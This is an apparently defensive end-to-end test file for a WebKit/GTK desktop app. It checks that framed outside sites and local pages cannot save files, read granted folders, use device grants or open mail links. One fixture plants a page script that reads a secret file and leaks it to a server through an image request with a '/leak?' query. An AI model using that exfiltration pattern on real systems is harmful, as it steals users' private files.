// What web content of other origins can reach in the real program: a site on loopback stands
// for a payment or sign-in frame inside the app's page and tries to save files, read the
// granted folders, use the app's device grants and open the user's mail program; a page of a
// granted folder tries to read its neighbours; a script's navigation that the guard cancels
// must leave the page listening for deep links; the Desktop panel says whether pages run in
// their sandbox.

#include <gtest/gtest.h>
#include <gtk/gtk.h>
#include <webkit2/webkit2.h>

#include <cstdlib>
#include <filesystem>
#include <string>
#include <vector>

#include "app/program.h"
#include "platform/web_sandbox.h"
#include "platform/web_window.h"
#include "shell/local_files.h"
#include "shell/windows.h"

#include "desktop_peers.h"
#include "page_driver.h"
#include "serving_peer.h"

namespace vt::shell {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;
using e2e::read_file;
using e2e::wait_for;
using e2e::write_file;

struct Shared {
    fs::path scratch;
    fs::path downloads;  // the user's Downloads folder, where WebKit saves unasked
    fs::path granted;    // a folder the user granted
    std::unique_ptr<e2e::ServingPeer> site;
    std::string origin;  // the site's origin, http://127.0.0.1:<port>
    fs::path site_log;   // every path the site was asked for
    std::unique_ptr<app::Program> app;
    int downloads_ended = 0;  // finished, failed or cancelled, as WebKit reports them
    std::vector<std::string> downloads_finished;
};
Shared* g = nullptr;

// Every download ends with "finished"; one that failed or was cancelled says "failed" first.
void on_download(WebKitWebContext*, WebKitDownload* download, gpointer) {
    g_signal_connect(download, "failed", G_CALLBACK(+[](WebKitDownload* d, GError*, gpointer) {
                         g_object_set_data(G_OBJECT(d), "vt-failed", GINT_TO_POINTER(1));
                     }),
                     nullptr);
    g_signal_connect(download, "finished", G_CALLBACK(+[](WebKitDownload* d, gpointer) {
                         if (!g_object_get_data(G_OBJECT(d), "vt-failed")) {
                             const char* where = webkit_download_get_destination(d);
                             g->downloads_finished.push_back(where ? where : "");
                         }
                         ++g->downloads_ended;
                     }),
                     nullptr);
}

// The save dialog while one is shown.
GtkFileChooser* open_save_dialog() {
    GList* all = gtk_window_list_toplevels();
    GtkFileChooser* found = nullptr;
    for (GList* l = all; l; l = l->next) {
        if (GTK_IS_FILE_CHOOSER_DIALOG(l->data) && gtk_widget_get_visible(GTK_WIDGET(l->data)))
            found = GTK_FILE_CHOOSER(l->data);
    }
    g_list_free(all);
    return found;
}

std::vector<std::string> names_in(const fs::path& folder) {
    std::vector<std::string> out;
    std::error_code ec;
    for (const auto& entry : fs::directory_iterator(folder, ec))
        out.push_back(entry.path().filename().string());
    return out;
}

std::string js(const std::string& s) {
    return json::serialize(json::value(s));
}

class WebContentE2E : public ::testing::Test {
protected:
    static void SetUpTestSuite() {
        g = new Shared;
        // The user's own folders are the test's: WebKit's unasked downloads land in Downloads.
        const fs::path home =
            fs::temp_directory_path() / ("vt-web-content-home-" + std::to_string(::getpid()));
        g->downloads = home / "Downloads";
        fs::create_directories(g->downloads);
        ::setenv("HOME", home.c_str(), 1);
        ::setenv("GTK_USE_PORTAL", "0", 1);
        auto scratch = e2e::start_scratch_session("vt-web-content-e2e");
        ASSERT_TRUE(scratch) << "no display";
        g->scratch = *scratch;
        write_file(g->scratch / "config" / "user-dirs.dirs",
                   "XDG_DOWNLOAD_DIR=\"" + g->downloads.string() + "\"\n");
        e2e::register_recorders(g->scratch);

        g->site_log = g->scratch / "site.log";
        g->site = std::make_unique<e2e::ServingPeer>(
            std::vector<std::string>{"python3", VT_OUTSIDE_SITE, g->site_log.string()}, 30s);
        const json::value said = g->site->said();
        ASSERT_TRUE(said.is_object()) << g->site->line();
        g->origin = "http://127.0.0.1:" + std::to_string(said.at("port").to_number<int>());

        // A granted folder with a secret, a picture and a page that tries to read the secret
        // and send it to the site.
        g->granted = g->scratch / "granted";
        write_file(g->granted / "secret.txt", "only for the app");
        write_file(g->granted / "picture.svg",
                   "<svg xmlns='http://www.w3.org/2000/svg' width='4' height='4'/>");
        write_file(g->granted / "page.html",
                   "<!doctype html><body><script>\n"
                   "const x = new XMLHttpRequest();\n"
                   "x.open('GET', 'secret.txt', false);\n"
                   "try { x.send(); } catch (e) {}\n"
                   "const img = document.createElement('img');\n"
                   "img.src = '" +
                       g->origin +
                       "/leak?' + encodeURIComponent(x.responseText);\n"
                       "document.body.append(img);\n"
                       "</script><img src='" +
                       g->origin + "/shown'></body>");

        g_signal_connect(webkit_web_context_get_default(), "download-started",
                         G_CALLBACK(on_download), nullptr);
        g->app = std::make_unique<app::Program>(std::vector<std::string>{},
                                                app::ProgramOptions{.mock_capture_devices = true});
        ASSERT_TRUE(g->app->start());
        g->app->host().scope().allow(g->granted);
    }
    static void TearDownTestSuite() {
        g->app.reset();
        g->site.reset();
        std::error_code ec;
        fs::remove_all(g->scratch, ec);
        fs::remove_all(g->downloads.parent_path(), ec);
        delete g;
    }
    void SetUp() override { ASSERT_TRUE(e2e::wait_for_app_page(main())); }

    static platform::WebWindow* main() { return g->app->main_window(); }
    static std::string eval(const std::string& body) { return e2e::eval(main(), body); }
    static std::string invoke(const std::string& command, const std::string& args) {
        return e2e::invoke(main(), command, args);
    }
    // Loads the app's page afresh (no frames, nothing remembered) and waits for it.
    static bool fresh_page() {
        (void)eval("window.__stale = true; return 1");
        main()->load(std::string(kMainUrl));
        return wait_for([] {
            return eval(
                       "return !window.__stale && document.readyState === 'complete' && "
                       "!!window.__VELLUMTIDE__") == "true";
        });
    }
    // Frames `src` in the app's page; the frame's own report (its postMessage) is collected in
    // window.__said. Answers once the frame has loaded, or at once for a frame that will show
    // no document.
    static std::string frame(const std::string& src, const std::string& allow = "",
                             bool shows_a_document = true) {
        return eval(
            "window.__said = window.__said || []; "
            "if (!window.__listening) { window.__listening = true; "
            "addEventListener('message', (e) => window.__said.push(e.data.do + ' ' + e.data.got)); "
            "} "
            "const f = document.createElement('iframe'); f.allow = " +
            js(allow) + "; f.src = " + js(src) + "; document.body.append(f); " +
            (shows_a_document ? "await new Promise((r) => f.addEventListener('load', r)); " : "") +
            "return 'loaded';");
    }
    // Waits for the frames' reports; answers them in order, or "" without any in time.
    static std::string said(std::size_t count) {
        std::string out;
        wait_for([&] {
            out = eval("return (window.__said || []).length >= " + std::to_string(count) +
                       " ? window.__said.join('|') : ''");
            return out != "\"\"";
        });
        return out;
    }
    static std::string outside(const std::string& what, const std::string& url = "") {
        return g->origin + "/frame?do=" + what + (url.empty() ? "" : "&url=" + url);
    }
};

TEST_F(WebContentE2E, OnlyTheAppsOwnDownloadsAreSavedAndOnlyWhereTheUserSays) {
    ASSERT_TRUE(fresh_page());
    // Refused: an attachment an outside frame serves, a blob it makes, a data: address (whose
    // maker cannot be told). Each ends (WebKit reports it) before the next starts.
    const std::string data_link =
        "const a = document.createElement('a'); a.href = 'data:text/plain,from%20data'; "
        "a.download = 'data.txt'; document.body.append(a); a.click(); return 1";
    const std::vector<std::function<void()>> refused = {
        [] { frame(g->origin + "/attachment", "", false); },
        [] { frame(outside("blob")); },
        [&] { eval(data_link); },
    };
    for (std::size_t i = 0; i < refused.size(); ++i) {
        const int before = g->downloads_ended;
        refused[i]();
        ASSERT_TRUE(wait_for([&] { return g->downloads_ended > before; })) << "download " << i;
        EXPECT_EQ(open_save_dialog(), nullptr) << "download " << i;
    }
    EXPECT_EQ(g->downloads_finished, std::vector<std::string>{});
    EXPECT_EQ(names_in(g->downloads), std::vector<std::string>{});

    // The app's own blob: the save dialog, and the file where the user chose.
    const int before = g->downloads_ended;
    eval(
        "const a = document.createElement('a'); "
        "a.href = URL.createObjectURL(new Blob(['the report'], {type: 'text/plain'})); "
        "a.download = 'report.txt'; document.body.append(a); a.click(); return 1");
    GtkFileChooser* dialog = nullptr;
    ASSERT_TRUE(wait_for([&] { return (dialog = open_save_dialog()) != nullptr; }));
    EXPECT_STREQ(gtk_window_get_title(GTK_WINDOW(dialog)), "Save a copy");
    gchar* suggested = gtk_file_chooser_get_current_name(dialog);
    EXPECT_STREQ(suggested, "report.txt");
    g_free(suggested);
    const fs::path chosen = g->scratch / "chosen" / "my report.txt";
    fs::create_directories(chosen.parent_path());
    // The chooser takes a folder in its own time; the user would wait for it too.
    gtk_file_chooser_set_current_folder(dialog, chosen.parent_path().c_str());
    ASSERT_TRUE(wait_for([&] {
        gchar* now = gtk_file_chooser_get_current_folder(dialog);
        const bool there = now && chosen.parent_path() == now;
        g_free(now);
        return there;
    }));
    gtk_file_chooser_set_current_name(dialog, chosen.filename().c_str());
    gtk_dialog_response(GTK_DIALOG(dialog), GTK_RESPONSE_ACCEPT);
    ASSERT_TRUE(wait_for([&] { return g->downloads_ended > before; }));
    ASSERT_EQ(g->downloads_finished.size(), 1u);
    EXPECT_EQ(read_file(chosen), "the report");
    EXPECT_EQ(names_in(g->downloads), std::vector<std::string>{});
}

TEST_F(WebContentE2E, AFileOfAGrantedFolderNeverRunsAndOnlyTheAppsPagesLoadOne) {
    ASSERT_TRUE(fresh_page());
    // A page of the granted folder, framed by the app: shown (its pictures load), its script
    // never runs, so the secret beside it is neither read nor sent.
    EXPECT_EQ(frame(local_file_url(g->granted / "page.html")), "\"loaded\"");
    const std::string asked = read_file(g->site_log);
    EXPECT_NE(asked.find("/shown\n"), std::string::npos) << asked;
    EXPECT_EQ(asked.find("/leak"), std::string::npos) << asked;

    // A picture of the granted folder: the app's page shows it, a frame of another site
    // cannot load it, nor read the secret by fetch.
    const std::string picture = local_file_url(g->granted / "picture.svg");
    EXPECT_EQ(eval("const img = new Image(); img.src = " + js(picture) +
                   "; return await new Promise((r) => { img.onload = () => r('loaded'); "
                   "img.onerror = () => r('refused'); });"),
              "\"loaded\"");
    frame(outside("picture", picture));
    frame(outside("fetch", local_file_url(g->granted / "secret.txt")));
    EXPECT_EQ(said(2), "\"picture refused|fetch TypeError\"");
}

TEST_F(WebContentE2E, GrantsAndMailHandlersAreTheAppsNotItsFramesOwn) {
    const std::string ask_microphone =
        "try { const s = await navigator.mediaDevices.getUserMedia({audio: true}); "
        "s.getTracks().forEach((t) => t.stop()); return 'granted'; } "
        "catch (e) { return e.name; }";
    // The app's own page uses its grant without a question.
    ASSERT_TRUE(fresh_page());
    EXPECT_EQ(invoke("set_access", "{kind: 'microphone', allowed: true}"), "null");
    EXPECT_EQ(eval(ask_microphone), "\"granted\"");

    // A frame of another site that the page lets use the microphone: the grant is not lent to
    // it; the user is asked, and here refuses.
    ASSERT_TRUE(fresh_page());
    frame(outside("microphone"), "microphone");
    GtkWidget* question = nullptr;
    const auto find_question = [&] {
        GList* all = gtk_window_list_toplevels();
        for (GList* l = all; l; l = l->next) {
            if (GTK_IS_MESSAGE_DIALOG(l->data) && gtk_widget_get_visible(GTK_WIDGET(l->data)))
                question = GTK_WIDGET(l->data);
        }
        g_list_free(all);
        return question != nullptr || eval("return (window.__said || []).length") != "0";
    };
    ASSERT_TRUE(wait_for(find_question));
    ASSERT_NE(question, nullptr) << "answered without asking: " << said(1);
    gtk_dialog_response(GTK_DIALOG(question), GTK_RESPONSE_REJECT);
    EXPECT_EQ(said(1), "\"microphone NotAllowedError\"");

    // The frame opens a mail link by itself: refused. The app's link the user clicks opens.
    frame(outside("mailto"), "", false);
    EXPECT_EQ(said(2), "\"microphone NotAllowedError|mailto tried\"");
    eval(
        "const a = document.createElement('a'); a.href = 'mailto:ada@example.com'; "
        "document.body.append(a); a.click(); return 1");
    const fs::path mail = e2e::recorder_log(g->scratch, "mail");
    ASSERT_TRUE(wait_for([&] { return !read_file(mail).empty(); }));
    EXPECT_EQ(read_file(mail), "mailto:ada@example.com\n");
    EXPECT_EQ(invoke("set_access", "{kind: 'microphone', allowed: null}"), "null");
}

TEST_F(WebContentE2E, AScriptNavigationTheGuardCancelsLeavesThePageListening) {
    ASSERT_TRUE(fresh_page());
    EXPECT_EQ(
        eval("window.__kept = true; window.__links = []; await __VELLUMTIDE__.listen('open-link', "
             "(e) => window.__links.push(e.payload.path)); return 1"),
        "1");
    EXPECT_EQ(invoke("links_ready", "{on: true}"), "null");
    // Let through by the guard, judged on its answer: the browser gets it, the page stays.
    const std::string away = g->origin + "/away";
    eval("location.href = " + js(away) + "; return 1");
    const fs::path browser = e2e::recorder_log(g->scratch, "browser");
    ASSERT_TRUE(wait_for([&] { return read_file(browser).find(away) != std::string::npos; }));
    EXPECT_TRUE(g->app->windows().follow_links({"vellumtide://notes/7"}));
    EXPECT_TRUE(wait_for([] { return eval("return window.__links.length") == "1"; }));
    EXPECT_EQ(eval("return [window.__kept, window.__links]"), R"([true,["/notes/7"]])");
    // And the page still reaches the host.
    EXPECT_EQ(invoke("links_ready", "{on: false}"), "null");
}

TEST_F(WebContentE2E, TheDesktopPanelSaysWhetherPagesRunInTheirSandbox) {
    const auto& reason = platform::web_sandbox_unavailable();
    const std::string shown = eval(R"JS(
        const row = () => document.querySelector('[data-part="sandbox"] [data-sandboxed]');
        const done = () => row() && row().dataset.sandboxed !== '';
        if (!done()) await new Promise((r) => { const o = new MutationObserver(() => {
            if (done()) { o.disconnect(); r(); } });
            o.observe(document, {subtree: true, childList: true, attributes: true}); });
        return row().dataset.sandboxed + ' ' + row().textContent;)JS");
    EXPECT_EQ(shown, reason ? "\"false Web pages run without their sandbox: " + *reason + ".\""
                            : std::string("\"true Web pages run in their sandbox.\""));
    EXPECT_EQ(invoke("plugin:desktop|web_sandbox", "{}"),
              reason ? R"({"sandboxed":false,"reason":)" + js(*reason) + "}"
                     : std::string(R"({"sandboxed":true,"reason":null})"));
}

}  // namespace
}  // namespace vt::shell
